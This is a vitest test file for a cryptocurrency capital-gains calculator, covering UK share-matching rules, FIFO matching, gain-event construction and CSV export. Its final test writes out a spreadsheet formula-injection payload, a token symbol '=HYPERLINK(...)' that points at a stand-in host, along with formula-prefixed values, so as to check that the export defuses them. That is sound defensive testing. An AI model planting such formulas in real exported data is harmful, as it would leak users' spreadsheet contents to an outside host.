import { describe, expect, it } from 'vitest'
import type { HistoryAsset } from '../model/types.js'
import {
  buildGainEvents,
  gainsReportCsv,
  groupEventsByDay,
  matchFifo,
  matchUkShareRules,
  runGainsReport,
  summariseGainsByAsset,
  taxYear,
  type GainEvent,
  type GainRow,
} from './index.js'

const day = (time: number) => new Date(time).toISOString().slice(0, 10)
const at = (d: string, hour = 12) => Date.parse(`${d}T${String(hour).padStart(2, '0')}:00:00Z`)

/** An event of asset "T" on a day; `fiat` is cost or proceeds. */
const ev = (
  side: GainEvent['side'],
  d: string,
  qty: number,
  fiat: number,
  txid = `${side}-${d}-${qty}`,
  hour = 12,
): GainEvent => ({
  asset: 'token:T',
  label: 'TOK',
  time: at(d, hour),
  day: d,
  txid,
  side,
  qty,
  fiat,
  flags: [],
})

const TOKEN: HistoryAsset = { kind: 'token', id: 'T', qty: '1000', dec: 2, symbol: 'TOK' }
const NFT: HistoryAsset = { kind: 'nft', id: 'abc_0', qty: '1' }

const row = (over: Partial<GainRow>): GainRow => ({
  txid: 't1',
  time: at('2024-03-01'),
  amountSats: 0,
  feeSats: 0,
  label: 'send',
  ...over,
})

describe('matchUkShareRules', () => {
  it('matches a same-day buy and sale with nothing left for the pool', () => {
    const [r] = matchUkShareRules([
      ev('acquire', '2024-03-01', 10, 50),
      ev('dispose', '2024-03-01', 10, 80),
      ev('dispose', '2024-06-01', 1, 9),
    ])
    expect(r!.matches).toEqual([{ rule: 'same-day', qty: 10, cost: 50, acquiredOn: '2024-03-01' }])
    expect(r!.gain).toBe(30)
  })

  it.each([
    [
      '30 days later is bed and breakfast',
      '2024-03-31',
      [{ rule: 'bed-and-breakfast', qty: 5, cost: 20, acquiredOn: '2024-03-31' }],
    ],
    [
      '31 days later joins the pool, too late for this sale',
      '2024-04-01',
      [{ rule: 's104', qty: 5, cost: 10 }],
    ],
  ])('a sale on 1 March, bought back: %s', (_name, buyBack, matches) => {
    const records = matchUkShareRules([
      ev('acquire', '2024-01-10', 5, 10),
      ev('dispose', '2024-03-01', 5, 30),
      ev('acquire', buyBack, 5, 20),
    ])
    expect(records[0]!.matches).toEqual(matches)
  })

  it('takes from the pool at its average cost and keeps the rest', () => {
    const records = matchUkShareRules([
      ev('acquire', '2024-01-01', 10, 100),
      ev('acquire', '2024-01-05', 10, 300),
      ev('dispose', '2024-03-01', 5, 200),
      ev('dispose', '2024-06-01', 15, 600),
    ])
    expect(records.map((r) => r.matches)).toEqual([
      [{ rule: 's104', qty: 5, cost: 100 }],
      [{ rule: 's104', qty: 15, cost: 300 }],
    ])
  })

  it("matches a disposal with the pool as it stood before the day's own acquisition", () => {
    // The same-day buy of 4 covers 4 of the sale; its remaining 6 joins the pool only afterwards.
    const records = matchUkShareRules([
      ev('acquire', '2024-01-01', 2, 20),
      ev('acquire', '2024-02-01', 10, 200),
      ev('dispose', '2024-02-01', 8, 400),
      ev('dispose', '2024-05-01', 6, 300),
    ])
    expect(records[0]!.matches).toEqual([{ rule: 'same-day', qty: 8, cost: 160, acquiredOn: '2024-02-01' }])
    expect(records[1]!.matches).toEqual([
      { rule: 's104', qty: 4, cost: 60 },
      { rule: 'unmatched', qty: 2, cost: 0 },
    ])
  })

  it('flags an unmatched disposal once, even when its day merges several transactions', () => {
    const [r] = matchUkShareRules([
      ev('dispose', '2024-03-01', 2, 10, 'a'),
      ev('dispose', '2024-03-01', 3, 15, 'b'),
    ])
    expect(r).toMatchObject({ qty: 5, proceeds: 25, cost: 0, gain: 25, txids: ['a', 'b'] })
    expect(r!.matches).toEqual([{ rule: 'unmatched', qty: 5, cost: 0 }])
    expect(r!.flags).toEqual(['no matching acquisition: cost taken as 0'])
  })
})

describe('groupEventsByDay', () => {
  it('adds quantities and values, keeps the earliest time, each txid and flag once, in day order', () => {
    const a = { ...ev('acquire', '2024-03-02', 1, 1, 'x', 15), flags: ['f'] }
    const b = { ...ev('acquire', '2024-03-02', 2, 3, 'x', 9), flags: ['f', 'g'] }
    const c = ev('acquire', '2024-03-01', 1, 1, 'y')
    expect(groupEventsByDay([a, b, c])).toEqual([
      { day: '2024-03-01', time: c.time, qty: 1, fiat: 1, txids: ['y'], flags: [], left: 1 },
      { day: '2024-03-02', time: b.time, qty: 3, fiat: 4, txids: ['x'], flags: ['f', 'g'], left: 3 },
    ])
  })
})

describe('matchFifo', () => {
  it('sells the oldest lots first, across lots, and what no lot covers costs 0', () => {
    const records = matchFifo([
      ev('acquire', '2024-01-01', 4, 40),
      ev('acquire', '2024-02-01', 4, 80),
      ev('dispose', '2024-03-01', 6, 120),
      ev('dispose', '2024-04-01', 5, 100),
    ])
    expect(records[0]!.matches).toEqual([
      { rule: 'fifo', qty: 4, cost: 40, acquiredOn: '2024-01-01' },
      { rule: 'fifo', qty: 2, cost: 40, acquiredOn: '2024-02-01' },
    ])
    expect(records[1]!.matches).toEqual([
      { rule: 'fifo', qty: 2, cost: 40, acquiredOn: '2024-02-01' },
      { rule: 'unmatched', qty: 3, cost: 0 },
    ])
    expect(records[1]!.flags).toEqual(['no matching acquisition: cost taken as 0'])
  })

  it('at the same moment matches the acquisition first', () => {
    const [r] = matchFifo([ev('dispose', '2024-03-01', 1, 9), ev('acquire', '2024-03-01', 1, 4)])
    expect(r!.matches).toEqual([{ rule: 'fifo', qty: 1, cost: 4, acquiredOn: '2024-03-01' }])
  })
})

describe('buildGainEvents', () => {
  const price = (r: GainRow) => (r.txid === 'unpriced' ? undefined : 50_000)

  it.each<[string, Partial<GainRow>, Partial<GainEvent>[]]>([
    [
      'a receive acquires BSV at its value',
      { amountSats: 200_000, feeSats: 0 },
      [{ asset: 'BSV', side: 'acquire', qty: 200_000, fiat: 100 }],
    ],
    [
      'a send disposes of amount and fee',
      { amountSats: -100_000, feeSats: 500 },
      [{ asset: 'BSV', side: 'dispose', qty: 100_500, fiat: 50.25 }],
    ],
    [
      'a buy acquires the token at what was spent, and spends the BSV',
      { type: 'buy', asset: TOKEN, amountSats: -200_000, feeSats: 100 },
      [
        { asset: 'token:T', label: 'TOK', side: 'acquire', qty: 10, fiat: 100.05 },
        { asset: 'BSV', side: 'dispose', qty: 200_100 },
      ],
    ],
    [
      'a sale disposes of the token, acquires the BSV, and pays the fee',
      { type: 'sell', asset: TOKEN, amountSats: 400_000, feeSats: 200 },
      [
        { asset: 'token:T', side: 'dispose', qty: 10, fiat: 200 },
        { asset: 'BSV', side: 'acquire', qty: 400_000, fiat: 200 },
        { asset: 'BSV', side: 'dispose', qty: 200, fiat: 0.1 },
      ],
    ],
    [
      'an NFT gift costs 0, flagged; a zero fee adds nothing',
      { type: 'transfer-in', asset: NFT },
      [
        {
          asset: 'nft:abc_0',
          side: 'acquire',
          qty: 1,
          fiat: 0,
          flags: ['received (airdrop / gift): cost 0'],
        },
      ],
    ],
    [
      'a token sent away is valued 0, flagged',
      { type: 'transfer-out', asset: TOKEN, amountSats: -1, feeSats: 50 },
      [
        { asset: 'token:T', side: 'dispose', qty: 10, fiat: 0, flags: ['sent away: value 0 unless entered'] },
        { asset: 'BSV', side: 'dispose', qty: 51 },
      ],
    ],
    [
      'a row without a day price is valued 0, flagged',
      { txid: 'unpriced', amountSats: 100_000 },
      [{ asset: 'BSV', side: 'acquire', fiat: 0, flags: ['no price for the day: valued at 0'] }],
    ],
    [
      'a row at the current rate says so',
      { amountSats: 100_000, usdRateIsCurrent: true },
      [{ fiat: 50, flags: ['priced at the current rate'] }],
    ],
  ])('%s', (_name, over, expected) => {
    const { events, warnings } = buildGainEvents([row(over)], price, day)
    expect(warnings).toEqual([])
    expect(events).toHaveLength(expected.length)
    expected.forEach((e, i) => expect(events[i]).toMatchObject(e))
  })

  it.each([
    ['quantity "0"', { ...TOKEN, qty: '0' }],
    ['an empty id', { ...TOKEN, id: '' }],
    ['a quantity that is no number', { ...TOKEN, qty: 'lots' }],
  ])('a token row with %s is counted as plain BSV only, with a warning', (_name, asset) => {
    const { events, warnings } = buildGainEvents(
      [row({ type: 'sell', asset, amountSats: 100_000 })],
      price,
      day,
    )
    expect(events.map((e) => e.asset)).toEqual(['BSV'])
    expect(warnings).toEqual([
      { txid: 't1', text: expect.stringMatching(/: quantity or token unknown, left out$/) },
    ])
  })

  it('leaves out own-wallet moves, and an entered lot value replaces the gift cost', () => {
    const rows = [
      row({ txid: 'move', amountSats: -5_000 }),
      row({ txid: 'gift', type: 'transfer-in', asset: NFT }),
    ]
    const { events } = buildGainEvents(rows, price, day, {
      ownWallet: ['move'],
      lotValue: new Map([['gift|nft:abc_0', 12]]),
    })
    expect(events).toEqual([
      expect.objectContaining({ txid: 'gift', fiat: 12, flags: ['value entered by you'] }),
    ])
  })

  it('a gifted NFT sold later gains the whole proceeds', () => {
    const rows = [
      row({ txid: 'gift', type: 'transfer-in', asset: NFT, time: at('2024-01-01') }),
      row({ txid: 'sale', type: 'sell', asset: NFT, amountSats: 1_000_000, time: at('2024-05-01') }),
    ]
    const nft = runGainsReport(rows, 'uk', price, day).records.find((r) => r.asset === 'nft:abc_0')!
    expect(nft).toMatchObject({ proceeds: 500, cost: 0, gain: 500 })
  })
})

describe('summariseGainsByAsset', () => {
  it('adds gains and losses apart, largest net first', () => {
    const rec = (asset: string, gain: number) => ({
      asset,
      label: asset,
      day: '2024-01-01',
      time: 0,
      qty: 1,
      proceeds: gain + 10,
      cost: 10,
      gain,
      matches: [],
      txids: [],
      flags: [],
    })
    expect(summariseGainsByAsset([rec('A', 5), rec('B', -20), rec('A', -2)])).toEqual([
      { asset: 'B', label: 'B', disposals: 1, proceeds: -10, cost: 10, gains: 0, losses: 20, net: -20 },
      { asset: 'A', label: 'A', disposals: 2, proceeds: 23, cost: 20, gains: 5, losses: 2, net: 3 },
    ])
  })
})

describe('gainsReportCsv', () => {
  it.each([
    ['2024-04-05', true, '2023-24'],
    ['2024-04-06', true, '2024-25'],
    ['2099-12-31', true, '2099-00'],
    ['2024-04-05', false, '2024'],
  ])('the tax year of %s (UK %s) is %s', (d, uk, year) => expect(taxYear(d, uk)).toBe(year))

  it('writes title, 13 columns, the records and the method, with CR LF and a byte-order mark', () => {
    const rows = [
      row({ txid: 'in', amountSats: 100_000_000, time: at('2024-01-01') }),
      row({ txid: 'out', amountSats: -50_000_000, time: at('2024-05-01') }),
    ]
    const { records } = runGainsReport(rows, 'fifo', () => 20, day)
    const csv = gainsReportCsv(records, { method: 'First in, first out', currency: 'GBP', uk: true })
    expect(csv.startsWith('\uFEFF')).toBe(true)
    expect(csv.endsWith('\r\n')).toBe(true)
    const lines = csv.slice(1).split('\r\n')
    expect(lines[1]!.split(',')).toHaveLength(13)
    expect(lines[2]).toBe('2024-25,2024-05-01,BSV,BSV,0.50000000,GBP,10.00,10.00,0.00,fifo,2024-01-01,out,')
    expect(lines[3]).toBe('')
    expect(lines[4]).toMatch(/^"Method: First in, first out\. .*Not tax advice\."$/)
  })

  // The attack: a token creator names the token "=HYPERLINK(...)", and the user opens the report in
  // a spreadsheet. Text cells are defused; a loss stays a number.
  it('defuses formula text in text cells, never in number cells', () => {
    const evil = { ...TOKEN, symbol: '=HYPERLINK("http://x.test/?"&A1)' }
    const rows = [
      row({ txid: 'buy', type: 'buy', asset: evil, amountSats: -1_000_000, time: at('2024-01-01') }),
      row({ txid: '@sell', type: 'sell', asset: evil, amountSats: 100_000, time: at('2024-02-01') }),
    ]
    const { records } = runGainsReport(rows, 'uk', () => 100, day)
    const csv = gainsReportCsv(records, { method: '+cmd', currency: '-GBP', uk: false })
    const line = csv.split('\r\n').find((l) => l.includes('HYPERLINK'))!
    expect(line).toBe(
      `2024,2024-02-01,"'=HYPERLINK(""http://x.test/?""&A1)",token:T,10,'-GBP,0.10,1.00,-0.90,s104,,'@sell,`,
    )
    // The method line starts with "Method:" and stays as it is.
    expect(csv).toContain('"Method: +cmd. ')
  })
})
